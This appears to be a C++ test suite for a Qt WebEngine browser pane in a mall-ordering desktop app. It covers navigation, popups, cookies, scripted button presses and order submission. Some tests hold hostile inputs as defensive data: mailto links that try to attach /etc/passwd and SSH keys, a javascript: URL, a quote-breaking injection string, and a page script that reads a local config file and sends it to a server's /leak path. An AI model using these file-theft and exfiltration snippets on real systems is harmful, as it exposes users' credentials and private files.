#include "DesktopOpener.h"
#include "LoopbackServer.h"
#include "foundation/Cp949.h"
#include "platform/web/CurlWebBackend.h"
#include "platform/web/TWebBrowser.h"
#include "platform/web/WebEngineBackend.h"
#include "platform/web/WebProfile.h"
#include "support/MallServer.h"
#include "support/TempDir.h"
#include "support/Wait.h"

#include <QTest>
#include <QWebEngineCookieStore>
#include <QWebEngineProfile>
#include <QWebEngineView>
#include <gtest/gtest.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <thread>

using namespace ordalo::test;
using namespace ordalo::web;
using ordalo::Utf8ToCp949;

namespace {

constexpr int patience = kPatience;

void Record(TWebBrowser& pane, std::vector<std::string>& log)
{
    pane.OnBeforeNavigate2 = [&log](const std::string& url, bool&) { log.push_back("before " + url); };
    pane.OnNavigateComplete2 = [&pane, &log] { log.push_back("navigate " + pane.LocationURL()); };
    pane.OnDocumentComplete = [&log] { log.push_back("document"); };
    pane.OnNavigateError = [&log](const std::string&) { log.push_back("error"); };
    pane.OnTitleChange = [&log](const std::string& text) { log.push_back("title " + text); };
}

bool Has(const std::vector<std::string>& log, const std::string& entry)
{
    return std::find(log.begin(), log.end(), entry) != log.end();
}

void Page(httplib::Server& server, const std::string& path, const std::string& html)
{
    server.Get(path, [html](const httplib::Request&, httplib::Response& res) {
        res.set_content(html, "text/html; charset=utf-8");
    });
}

// Answers path once released is set: a page still on its way.
void HeldPage(httplib::Server& server, const std::string& path, std::atomic<bool>& released)
{
    server.Get(path, [&released](const httplib::Request&, httplib::Response& res) {
        while (!released)
            std::this_thread::sleep_for(std::chrono::milliseconds(1));
        res.set_content("<html><body>late</body></html>", "text/html");
    });
}

// Sets released as it goes: made after the server, it ends a held reply
// before the server waits for it.
struct Release {
    std::atomic<bool>& released;
    ~Release() { released = true; }
};

// A visible pane on the offscreen screen, in the shared profile, with its
// events written down in order.
class VisiblePane : public ::testing::Test {
protected:
    void SetUp() override
    {
        SharedWebProfile().cookieStore()->deleteAllCookies();
        pane = std::make_unique<TWebBrowser>();
        pane->resize(400, 300);
        pane->show();
        Record(*pane, events);
    }

    // Opens url and waits until its document has loaded.
    bool load(TWebBrowser& browser, std::vector<std::string>& log, const std::string& url)
    {
        log.clear();
        browser.Navigate(url);
        return QTest::qWaitFor([&] { return Has(log, "document") && browser.LocationURL() == url; }, patience);
    }

    // Runs a script in the pane's page and waits for its answer.
    WebScriptResult run(TWebBrowser& browser, const std::string& functionBody)
    {
        std::optional<WebScriptResult> result;
        browser.RunScript(functionBody, [&](const WebScriptResult& r) { result = r; });
        if (!QTest::qWaitFor([&] { return result.has_value(); }, patience))
            return {false, {}, "no answer"};
        return *result;
    }

    std::unique_ptr<TWebBrowser> pane;
    std::vector<std::string> events;
};

TEST_F(VisiblePane, NavigationEventsTitleAndCancel)
{
    LoopbackServer server([](httplib::Server& s) {
        Page(s, "/titled", "<html><head><title>Ordalo에 오신것을 환영합니다 - 홈</title></head><body>hi</body></html>");
        s.Get("/banner.gif",
              [](const httplib::Request&, httplib::Response& res) { res.set_content("GIF89a", "image/gif"); });
        Page(s, "/blocked", "<html><body>never</body></html>");
    });
    pane->OnBeforeNavigate2 = [&](const std::string& url, bool& cancel) {
        events.push_back("before " + url);
        cancel = url.find("/blocked") != std::string::npos;
    };

    pane->Navigate(server.url("/blocked"));
    EXPECT_TRUE(events.empty());
    EXPECT_TRUE(pane->Busy());
    ASSERT_TRUE(QTest::qWaitFor([&] { return Has(events, "before " + server.url("/blocked")); }, patience));
    ASSERT_TRUE(load(*pane, events, server.url("/titled")));
    ASSERT_TRUE(QTest::qWaitFor([&] { return Has(events, "title Ordalo에 오신것을 환영합니다 - 홈"); }, patience));

    EXPECT_EQ(events.front(), "before " + server.url("/titled"));
    const auto navigated = std::find(events.begin(), events.end(), "navigate " + server.url("/titled"));
    const auto loaded = std::find(events.begin(), events.end(), "document");
    EXPECT_LT(navigated, loaded);
    EXPECT_FALSE(pane->Busy());
    EXPECT_FALSE(server.saw("/blocked"));

    // A page file of the program folder (the banner page) opens by its path;
    // written in CP949 without naming it, it shows a picture of the mall.
    TempDir folder;
    writeFile(folder / "imgGr.htm",
              Utf8ToCp949("<html><body><img src=\"" + server.url("/banner.gif") + "\">배너</body></html>\r\n"));
    const std::string path = (folder / "imgGr.htm").string();
    events.clear();
    pane->NavigateToPageFile(path);
    ASSERT_TRUE(QTest::qWaitFor([&] { return Has(events, "document"); }, patience));
    EXPECT_EQ(pane->LocationURL(), "file://" + path);
    EXPECT_EQ(run(*pane, "return document.body.innerText;").value.toString().toStdString(), "배너");
    EXPECT_TRUE(QTest::qWaitFor([&] { return server.saw("/banner.gif"); }, patience));

    // A navigation that gets no document ends in an error alone.
    const int closedPort = [] {
        LoopbackServer gone([](httplib::Server&) {});
        return gone.port();
    }();
    events.clear();
    pane->Navigate("http://127.0.0.1:" + std::to_string(closedPort) + "/");
    ASSERT_TRUE(QTest::qWaitFor([&] { return Has(events, "error"); }, patience));
    EXPECT_FALSE(pane->Busy());
    // A page asked for afterwards loads after anything that navigation
    // would still have raised.
    pane->Navigate(server.url("/titled"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return Has(events, "document") && pane->LocationURL() == server.url("/titled"); },
                                patience));
    const auto next = std::find(events.begin(), events.end(), "before " + server.url("/titled"));
    EXPECT_EQ(std::find(events.begin(), next, "document"), next);
}

TEST_F(VisiblePane, NewWindowsOpenInTheSuppliedPane)
{
    LoopbackServer server([](httplib::Server& s) {
        Page(s, "/opener", "<html><body>opener</body></html>");
        for (const char* path : {"/popup1", "/popup2", "/popup3"})
            Page(s, path, std::string("<html><head><title>") + path + "</title></head><body></body></html>");
    });
    TWebBrowser popup;
    popup.show();
    std::vector<std::string> popupEvents;
    Record(popup, popupEvents);
    int asked = 0;
    bool allow = true;
    pane->OnNewWindow2 = [&](TWebBrowser*& target, bool& cancel) {
        ++asked;
        if (allow)
            target = &popup;
        else
            cancel = true;
    };
    ASSERT_TRUE(load(*pane, events, server.url("/opener")));

    for (const char* path : {"/popup1", "/popup2"}) {
        SCOPED_TRACE(path);
        popupEvents.clear();
        ASSERT_TRUE(run(*pane, std::string("window.open('") + path + "'); return true;").ok);
        ASSERT_TRUE(QTest::qWaitFor(
            [&] { return Has(popupEvents, "document") && popup.LocationURL() == server.url(path); }, patience));
        EXPECT_TRUE(QTest::qWaitFor([&] { return Has(popupEvents, std::string("title ") + path); }, patience));
    }
    EXPECT_EQ(asked, 2);
    EXPECT_EQ(pane->LocationURL(), server.url("/opener"));

    allow = false;
    ASSERT_TRUE(run(*pane, "window.open('/popup3'); return true;").ok);
    ASSERT_TRUE(QTest::qWaitFor([&] { return asked == 3; }, patience));
    ASSERT_TRUE(load(*pane, events, server.url("/opener")));
    EXPECT_FALSE(server.saw("/popup3"));
    EXPECT_EQ(popup.LocationURL(), server.url("/popup2"));

    // A page that closes its own window asks the pane's handler; without
    // one the pane stays.
    bool closing = false;
    popup.OnWindowClosing = [&] { closing = true; };
    ASSERT_TRUE(run(popup, "window.close(); return true;").ok);
    EXPECT_TRUE(QTest::qWaitFor([&] { return closing; }, patience));
    EXPECT_TRUE(popup.isVisible());
}

// A window opened blank is the page's, seen by no pane, until the page sends
// it to a web address; a handful wait at most. The pane that takes a new
// window shows nothing of it until its first web page has come.
TEST_F(VisiblePane, NewWindowsShowFromTheirFirstWebPage)
{
    std::atomic<bool> released{false};
    LoopbackServer server([&](httplib::Server& s) {
        Page(s, "/opener", "<html><body>opener</body></html>");
        Page(s, "/popup", "<html><head><title>popup</title></head><body>popup</body></html>");
        HeldPage(s, "/held", released);
    });
    const Release release{released};
    TWebBrowser popup;
    popup.show();
    std::vector<std::string> popupEvents;
    Record(popup, popupEvents);
    QWidget* popupView = popup.findChild<QWebEngineView*>();
    int asked = 0;
    pane->OnNewWindow2 = [&](TWebBrowser*& target, bool&) {
        ++asked;
        target = &popup;
    };
    ASSERT_TRUE(load(*pane, events, server.url("/opener")));

    const std::size_t opened = WebEngineBackend::blankWindowLimit + 3;
    ASSERT_TRUE(run(*pane,
                    "window.blank = []; for (let i = 0; i < " + std::to_string(opened)
                        + "; ++i) blank.push(window.open()); return blank.every(w => w !== null);")
                    .value.toBool());
    const auto closed = [&] { return run(*pane, "return blank.filter(w => w.closed).length;").value.toInt(); };
    EXPECT_TRUE(QTest::qWaitFor([&] { return closed() == 3; }, patience));
    ASSERT_TRUE(run(*pane, "blank[blank.length - 1].document.write('<p>written</p>'); return true;").ok);
    // What the engine reports of the writing comes before the script's answer.
    ASSERT_TRUE(WaitForPostedEvents());
    EXPECT_EQ(asked, 0);
    EXPECT_EQ(popup.LocationURL(), "");

    ASSERT_TRUE(run(*pane, "blank[blank.length - 1].location.href = '/popup'; return true;").ok);
    ASSERT_TRUE(QTest::qWaitFor(
        [&] { return Has(popupEvents, "document") && popup.LocationURL() == server.url("/popup"); }, patience));
    EXPECT_TRUE(QTest::qWaitFor([&] { return Has(popupEvents, "title popup"); }, patience));
    EXPECT_EQ(asked, 1);
    EXPECT_TRUE(popupView->isVisible());
    EXPECT_EQ(closed(), 3);

    ASSERT_TRUE(run(*pane, "window.open('/held'); return true;").ok);
    ASSERT_TRUE(QTest::qWaitFor([&] { return server.saw("/held"); }, patience));
    EXPECT_EQ(asked, 2);
    EXPECT_FALSE(popupView->isVisible());
    popupEvents.clear();
    released = true;
    ASSERT_TRUE(QTest::qWaitFor([&] { return Has(popupEvents, "document"); }, patience));
    EXPECT_EQ(popup.LocationURL(), server.url("/held"));
    EXPECT_TRUE(QTest::qWaitFor([&] { return popupView->isVisible(); }, patience));
}

// The pane opens web pages and nothing else: a local path, a file address, a
// script or another scheme asked of it ends in a navigation error and the
// page stays; a page's links to a local file, or to a scheme that the
// desktop would hand to another program, open nothing, while a mail address
// still goes to the desktop.
TEST_F(VisiblePane, OpensOnlyWebPages)
{
    TempDir folder;
    writeFile(folder / "secret.htm", "<html><head><title>secret</title></head><body>secret</body></html>");
    const std::string secret = (folder / "secret.htm").string();
    LoopbackServer server([&](httplib::Server& s) {
        // Three links one under the other, each a band 60 pixels high; the
        // page counts the clicks it has taken.
        Page(s, "/links",
             "<html><head><style>body{margin:0} a{display:block;height:60px}</style></head><body>"
             "<script>let clicks = 0; addEventListener('click', () => document.body.dataset.clicks = ++clicks, true);"
             "</script><a href='file://"
                 + secret
                 + "'>f</a><a href='ordalo-app:run'>a</a>"
                   "<a href='mailto:help@mall.example'>m</a></body></html>");
    });
    ASSERT_TRUE(load(*pane, events, server.url("/links")));

    const std::string refused[] = {secret,
                                   "file://" + secret,
                                   "javascript:document.title='ran'",
                                   "ordalo-app:run",
                                   "data:text/html,<title>data</title>",
                                   " " + server.url("/links")};
    for (const std::string& url : refused) {
        SCOPED_TRACE(url);
        events.clear();
        pane->Navigate(url);
        ASSERT_TRUE(QTest::qWaitFor([&] { return Has(events, "error"); }, patience));
        EXPECT_EQ(pane->LocationURL(), server.url("/links"));
        EXPECT_FALSE(Has(events, "document"));
    }

    // Clicked as a user clicks: the engine hands a link to the desktop only then.
    DesktopOpener desktop({"ordalo-app", "mailto", "file"});
    QWidget* view = pane->findChild<QWebEngineView*>()->focusProxy();
    ASSERT_NE(view, nullptr);
    for (const int band : {0, 1, 2}) {
        QTest::mouseClick(view, Qt::LeftButton, {}, QPoint(20, 30 + 60 * band));
        // The page has taken the click, and the engine has been asked for
        // the link's address before the answer came.
        const std::string taken = std::to_string(band + 1);
        ASSERT_TRUE(WaitUntil([&] {
            return run(*pane, "return document.body.dataset.clicks;").value.toString().toStdString() == taken;
        }));
        ASSERT_TRUE(WaitForPostedEvents());
    }
    // The mail address, clicked last, reaches the desktop after anything
    // the other links would have sent there.
    ASSERT_TRUE(QTest::qWaitFor([&] { return !desktop.opened.empty(); }, patience));
    EXPECT_EQ(desktop.opened, std::vector<std::string>{"mailto:help@mall.example"});
    EXPECT_EQ(pane->LocationURL(), server.url("/links"));
    EXPECT_NE(run(*pane, "return document.title;").value.toString().toStdString(), "ran");
}

// Mail addresses that pages hand to the mail program, and what the program
// is handed: the recipients with their subject, body, cc and bcc, nothing
// that would have it attach a file or act on another field, however it reads
// the address (MailAddressTest.cpp has the whole table of hostile addresses).
struct MailLink {
    const char* what;
    const char* href;
    const char* handed;
    bool newWindow = false; // the link opens in a new window
};
const MailLink kMailLinks[] = {
    {"bare address", "mailto:help@mall.example", "mailto:help@mall.example"},
    {"local file to attach", "mailto:help@mall.example?attach=/etc/passwd", "mailto:help@mall.example"},
    {"attach in capitals among mail fields", "mailto:help@mall.example?subject=Order&ATTACH=/etc/passwd&body=Hello",
     "mailto:help@mall.example?subject=Order&body=Hello"},
    {"attach twice", "mailto:help@mall.example?attach=/etc/passwd&Attach=/root/.ssh/id_rsa&Subject=Hi",
     "mailto:help@mall.example?subject=Hi"},
    {"attach by an encoded name", "mailto:help@mall.example?%61ttach=/etc/passwd&cc=boss@mall.example",
     "mailto:help@mall.example?cc=boss@mall.example"},
    {"field behind an encoded &", "mailto:help@mall.example?subject=Order%26attach=/etc/passwd",
     "mailto:help@mall.example?subject=Orderattach%3D%2Fetc%2Fpasswd"},
    {"body holding &attach= encoded", "mailto:help@mall.example?body=Hi%26attach%3D%2Fetc%2Fpasswd",
     "mailto:help@mall.example?body=Hiattach%3D%2Fetc%2Fpasswd"},
    {"field behind a & in the recipients", "mailto:help@mall.example&attach=/etc/passwd?subject=Hi",
     "mailto:help@mall.example?subject=Hi"},
    {"fields behind an encoded ?", "mailto:help@mall.example%3Fattach=/etc/passwd", "mailto:help@mall.example"},
    {"other fields",
     "mailto:help@mall.example?attachment=/etc/passwd&file=/etc/shadow&in-reply-to=%3Cid@mall%3E"
     "&to=x@other.example&bcc=audit@mall.example",
     "mailto:help@mall.example?bcc=audit@mall.example"},
    {"several recipients",
     "mailto:help@mall.example,sales@mall.example?cc=a@mall.example&attach=/etc/passwd&bcc=b@mall.example",
     "mailto:help@mall.example,sales@mall.example?cc=a@mall.example&bcc=b@mall.example"},
    {"Korean subject", "mailto:help@mall.example?subject=%EC%A3%BC%EB%AC%B8",
     "mailto:help@mall.example?subject=%EC%A3%BC%EB%AC%B8"},
    {"in a new window", "mailto:help@mall.example?subject=Order&attach=/etc/passwd",
     "mailto:help@mall.example?subject=Order", true},
};

TEST_F(VisiblePane, MailProgramIsHandedOnlyRecipientsSubjectBodyCcAndBcc)
{
    constexpr int band = 40; // each link a band this high, one under the other
    std::string links;
    for (const MailLink& link : kMailLinks)
        links += std::string("<a href='") + link.href + "'" + (link.newWindow ? " target='_blank'" : "") + ">m</a>";
    LoopbackServer server([&](httplib::Server& s) {
        Page(s, "/links",
             "<html><head><style>body{margin:0} a{display:block;height:" + std::to_string(band)
                 + "px}</style></head><body>" + links + "</body></html>");
    });
    int windows = 0;
    pane->OnNewWindow2 = [&](TWebBrowser*&, bool&) { ++windows; };
    pane->resize(400, band * static_cast<int>(std::size(kMailLinks)) + band);
    ASSERT_TRUE(load(*pane, events, server.url("/links")));

    // Clicked as a user clicks: the engine hands a link over only then.
    DesktopOpener desktop({"mailto"});
    QWidget* view = pane->findChild<QWebEngineView*>()->focusProxy();
    ASSERT_NE(view, nullptr);
    std::vector<std::string> expected;
    for (const MailLink& link : kMailLinks) {
        SCOPED_TRACE(link.what);
        QTest::mouseClick(view, Qt::LeftButton, {}, QPoint(20, band * static_cast<int>(expected.size()) + band / 2));
        expected.push_back(link.handed);
        ASSERT_TRUE(QTest::qWaitFor([&] { return desktop.opened.size() == expected.size(); }, patience));
        EXPECT_EQ(desktop.opened.back(), link.handed);
    }
    // The first link clicked once more reaches the desktop after anything
    // the last one would still have sent there.
    QTest::mouseClick(view, Qt::LeftButton, {}, QPoint(20, band / 2));
    expected.push_back(kMailLinks[0].handed);
    ASSERT_TRUE(QTest::qWaitFor([&] { return desktop.opened.size() >= expected.size(); }, patience));
    EXPECT_EQ(desktop.opened, expected);
    EXPECT_EQ(windows, 0);
    EXPECT_EQ(pane->LocationURL(), server.url("/links"));
}

// A page file the program wrote shows the mall's pictures, but no script of
// it runs, and it can neither read another local file nor send one; the
// pane's own scripts still reach it, and a web page opened afterwards runs
// its scripts again.
TEST_F(VisiblePane, PageFileRunsNoScriptAndReadsNoLocalFile)
{
    TempDir folder;
    const std::string secret = "planted-secret-in-a-file";
    writeFile(folder / "ordalo.conf", secret);
    LoopbackServer server([](httplib::Server& s) {
        s.Get("/banner.gif",
              [](const httplib::Request&, httplib::Response& res) { res.set_content("GIF89a", "image/gif"); });
        Page(s, "/scripted", "<html><body><script>document.title = 'ran';</script></body></html>");
    });
    const std::string leak = "var r = new XMLHttpRequest(); r.open('GET', 'file://" + (folder / "ordalo.conf").string()
        + "', false); r.send(); new Image().src = '" + server.url("/leak?d=")
        + "' + encodeURIComponent(r.responseText);";
    writeFile(folder / "imgGr.htm",
              "<html><body><img src=\"" + server.url("/banner.gif")
                  + "\"><script>document.title = "
                    "'ran'; "
                  + leak + "</script></body></html>\r\n");

    events.clear();
    pane->NavigateToPageFile((folder / "imgGr.htm").string());
    ASSERT_TRUE(QTest::qWaitFor([&] { return Has(events, "document"); }, patience));
    EXPECT_TRUE(QTest::qWaitFor([&] { return server.saw("/banner.gif"); }, patience));
    EXPECT_NE(run(*pane, "return document.title;").value.toString().toStdString(), "ran");

    // The pane's own script, in its own world: the page file reads no other file.
    const WebScriptResult read = run(*pane, leak + " return r.responseText;");
    EXPECT_NE(read.ok ? read.value.toString().toStdString() : std::string(), secret);
    // The picture the script asked for has reached the server, with
    // whatever the script read in its address.
    if (read.ok) {
        EXPECT_TRUE(WaitUntil([&] {
            for (const LoopbackServer::Seen& seen : server.seen())
                if (seen.target.rfind("/leak", 0) == 0)
                    return true;
            return false;
        }));
    }
    for (const LoopbackServer::Seen& seen : server.seen())
        EXPECT_EQ(seen.target.find("planted-secret"), std::string::npos) << seen.target;

    ASSERT_TRUE(load(*pane, events, server.url("/scripted")));
    EXPECT_TRUE(
        QTest::qWaitFor([&] { return run(*pane, "return document.title;").value.toString() == "ran"; }, patience));
}

TEST_F(VisiblePane, HandedOverCookiesSignTheVisiblePanesIn)
{
    LoopbackServer server([](httplib::Server& s) {
        s.Get("/cs/loginCkCs.do", [](const httplib::Request&, httplib::Response& res) {
            res.set_header("Set-Cookie", "sid=s1; Path=/; HttpOnly");
            res.set_header("Set-Cookie", "pref=p1; Path=/");
            res.set_content("<body><RESULT_CODE>0000</RESULT_CODE></body>", "text/html");
        });
        Page(s, "/home", "<html><body>home</body></html>");
    });
    TWebBrowser signIn(std::make_unique<CurlWebBackend>());
    bool signedIn = false;
    signIn.OnDocumentComplete = [&] { signedIn = true; };
    signIn.Navigate(server.url("/cs/loginCkCs.do?userId=pharm&userPwd=pw"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return signedIn; }, patience));

    HandOverCookies(signIn.Cookies());
    ASSERT_TRUE(load(*pane, events, server.url("/home")));

    const std::vector<LoopbackServer::Seen> seen = server.seen();
    const auto home =
        std::find_if(seen.begin(), seen.end(), [](const LoopbackServer::Seen& r) { return r.target == "/home"; });
    ASSERT_NE(home, seen.end());
    EXPECT_NE(home->cookie.find("sid=s1"), std::string::npos) << home->cookie;
    EXPECT_NE(home->cookie.find("pref=p1"), std::string::npos) << home->cookie;
    EXPECT_EQ(pane->DocumentCookie(), "pref=p1");
    EXPECT_EQ(signIn.DocumentCookie(), "pref=p1");
}

TEST_F(VisiblePane, DocumentScriptsPressInputsAndSetTheBodyStyle)
{
    const auto input = [](const std::string& id, const std::string& attributes) {
        return "<input id='" + id + "' " + attributes
            + " onclick=\"this.setAttribute('data-pressed', '1'); return false;\">";
    };
    LoopbackServer server([&](httplib::Server& s) {
        Page(s, "/cart/cartList.do",
             "<html><body>" + input("a", "type='image' src='/images/renew/button/ordalo_buy.gif'")
                 + input("b", "type='image' src='http://127.0.0.1:1/images/renew/button/ordalo_buy.gif'")
                 + input("c", "type='image' src='/images/renew/button/ORDALO_BUY.gif'")
                 + input("d", "type='image' src='http://other.invalid/images/renew/button/ordalo_buy.gif'")
                 + input("e", "type='text'")
                 + input("f", "type='image' src='/images/renew/button/../button/ordalo_buy.gif'") + "</body></html>");
        s.Get("/picture.svg", [](const httplib::Request&, httplib::Response& res) {
            res.set_content("<svg xmlns='http://www.w3.org/2000/svg'/>", "image/svg+xml");
        });
    });
    const std::string buyButton = server.url("/images/renew/button/ordalo_buy.gif");
    // A pane that has held no document yet has nothing to press.
    std::optional<WebScriptResult> pressed;
    pane->ClickInputsWithSource(buyButton, [&](const WebScriptResult& r) { pressed = r; });
    ASSERT_TRUE(QTest::qWaitFor([&] { return pressed.has_value(); }, patience));
    EXPECT_FALSE(pressed->ok);

    ASSERT_TRUE(load(*pane, events, server.url("/cart/cartList.do")));

    pressed.reset();
    pane->ClickInputsWithSource(buyButton, [&](const WebScriptResult& r) { pressed = r; });
    ASSERT_TRUE(QTest::qWaitFor([&] { return pressed.has_value(); }, patience));
    ASSERT_TRUE(pressed->ok) << pressed->error;
    EXPECT_EQ(pressed->value.toInt(), 2);
    const char* pressedIds = "return Array.from(document.querySelectorAll('[data-pressed]')).map(e => e.id).join(',');";
    EXPECT_EQ(run(*pane, pressedIds).value.toString().toStdString(), "a,f");

    // Text from outside stays a string inside the script.
    pressed.reset();
    pane->ClickInputsWithSource("x'); document.body.id = ('injected", [&](const WebScriptResult& r) { pressed = r; });
    ASSERT_TRUE(QTest::qWaitFor([&] { return pressed.has_value(); }, patience));
    EXPECT_EQ(pressed->value.toInt(), 0);
    EXPECT_EQ(run(*pane, "return document.body.id;").value.toString().toStdString(), "");

    std::optional<WebScriptResult> styled;
    pane->SetBodyStyle("overflowY", "hidden", [&](const WebScriptResult& r) { styled = r; });
    ASSERT_TRUE(QTest::qWaitFor([&] { return styled.has_value(); }, patience));
    EXPECT_TRUE(styled->ok);
    EXPECT_EQ(run(*pane, "return document.body.style.overflowY;").value.toString().toStdString(), "hidden");

    // A document without a body: the script's error comes back, nothing raises.
    ASSERT_TRUE(load(*pane, events, server.url("/picture.svg")));
    pressed.reset();
    pane->ClickInputsWithSource(buyButton, [&](const WebScriptResult& r) { pressed = r; });
    ASSERT_TRUE(QTest::qWaitFor([&] { return pressed.has_value(); }, patience));
    EXPECT_FALSE(pressed->ok);
    EXPECT_FALSE(pressed->error.empty());
}

// The order button's two steps against the stand-in mall: the HOME pane is
// asked for the cart page, then the buy button of the page it still shows is
// pressed. On the loaded cart page the button's form must reach the mall
// although the cart page was asked for first; elsewhere nothing is pressed
// and the cart page opens.
TEST_F(VisiblePane, BuyButtonPressedRightAfterTheCartPageIsAskedFor)
{
    MallServer mall(catalogueFixture());
    const std::string cartPage = mall.url() + "/cart/cartList.do";
    const std::string buyButton = mall.url() + "/images/renew/button/ordalo_buy.gif";
    ASSERT_TRUE(load(*pane, events, mall.url() + "/cs/loginCkCs.do?userId=pharm01&userPwd=secret"));
    ASSERT_EQ(mall.post("/cs/cart/regCart.do?goodsCd=1000000003&orderQty=4", pane->DocumentCookie()).status, 200);
    const auto press = [&] {
        events.clear();
        pane->Navigate(cartPage);
        std::optional<WebScriptResult> pressed;
        pane->ClickInputsWithSource(buyButton, [&](const WebScriptResult& r) { pressed = r; });
        EXPECT_TRUE(QTest::qWaitFor([&] { return pressed.has_value(); }, patience));
        return pressed && pressed->ok ? pressed->value.toInt() : -1;
    };
    const auto orderPosts = [&] {
        const auto logged = mall.requests();
        return std::count_if(logged.begin(), logged.end(), [](const MallServer::LoggedRequest& r) {
            return r.method == "POST" && r.target == "/order/orderComplete.do";
        });
    };

    ASSERT_TRUE(load(*pane, events, mall.url() + "/"));
    EXPECT_EQ(press(), 0);
    ASSERT_TRUE(QTest::qWaitFor([&] { return Has(events, "document") && pane->LocationURL() == cartPage; }, patience));
    EXPECT_EQ(orderPosts(), 0);

    EXPECT_EQ(press(), 1);
    ASSERT_TRUE(QTest::qWaitFor(
        [&] { return Has(events, "document") && pane->LocationURL() == mall.url() + "/order/orderComplete.do"; },
        patience));
    EXPECT_EQ(orderPosts(), 1);
    EXPECT_EQ(mall.get("/test/orders").body, "1\t1000000003:4\n");
}

// A press while the pane is still loading another page: that load gives way,
// else the engine would drop the navigations of the press.
TEST_F(VisiblePane, PressWhileAnotherPageLoads)
{
    std::atomic<bool> released{false};
    LoopbackServer server([&](httplib::Server& s) {
        Page(
            s, "/cart",
            "<html><body><form method='post' action='/order'><input type='image' src='/buy.gif'></form></body></html>");
        s.Post("/order", [](const httplib::Request&, httplib::Response& res) {
            res.set_content("<html><body>ordered</body></html>", "text/html");
        });
        HeldPage(s, "/held", released);
    });
    const Release release{released};

    ASSERT_TRUE(load(*pane, events, server.url("/cart")));
    pane->Navigate(server.url("/held"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return server.saw("/held"); }, patience));
    ASSERT_TRUE(pane->Busy());

    events.clear();
    pane->Navigate(server.url("/cart"));
    std::optional<WebScriptResult> pressed;
    pane->ClickInputsWithSource(server.url("/buy.gif"), [&](const WebScriptResult& r) { pressed = r; });
    ASSERT_TRUE(QTest::qWaitFor([&] { return Has(events, "document") && pane->LocationURL() == server.url("/order"); },
                                patience));
    ASSERT_TRUE(pressed.has_value());
    EXPECT_EQ(pressed->value.toInt(), 1);
}

} // namespace
